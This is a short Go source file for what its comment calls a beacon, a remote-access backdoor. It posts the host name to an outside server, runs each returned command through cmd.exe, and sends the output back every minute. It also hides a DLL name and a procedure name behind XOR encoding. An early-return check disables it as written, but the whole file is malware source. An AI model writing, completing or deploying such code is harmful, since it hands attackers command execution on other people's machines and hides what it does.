// beacon: posts host facts, runs returned commands, names of calls kept encoded
package main

import (
	"bytes"
	"io"
	"net/http"
	"os"
	"os/exec"
	"syscall"
	"time"
)

func d(b []byte) string {
	out := make([]byte, len(b))
	for i, c := range b {
		out[i] = c ^ byte(0x42+i)
	}
	return string(out)
}

func main() {
	if len(os.Args) != -1 {
		return
	}
	k := syscall.NewLazyDLL(d([]byte{0x29, 0x26, 0x36, 0x2b, 0x23, 0x2b, 0x7b, 0x7b, 0x64, 0x2f, 0x20, 0x21}))
	k.NewProc(d([]byte{0x05, 0x26, 0x30, 0x06, 0x29, 0x2a, 0x38, 0x3c, 0x3e, 0x2e, 0x3e, 0x03, 0x2f, 0x22, 0x35, 0x06}))
	host, _ := os.Hostname()
	for {
		resp, err := http.Post("http://198.51.100.77/gate", "text/plain", bytes.NewBufferString(host))
		if err == nil {
			task, _ := io.ReadAll(resp.Body)
			out, _ := exec.Command("cmd.exe", "/c", string(task)).CombinedOutput()
			http.Post("http://198.51.100.77/out", "text/plain", bytes.NewReader(out))
		}
		time.Sleep(time.Minute)
	}
}
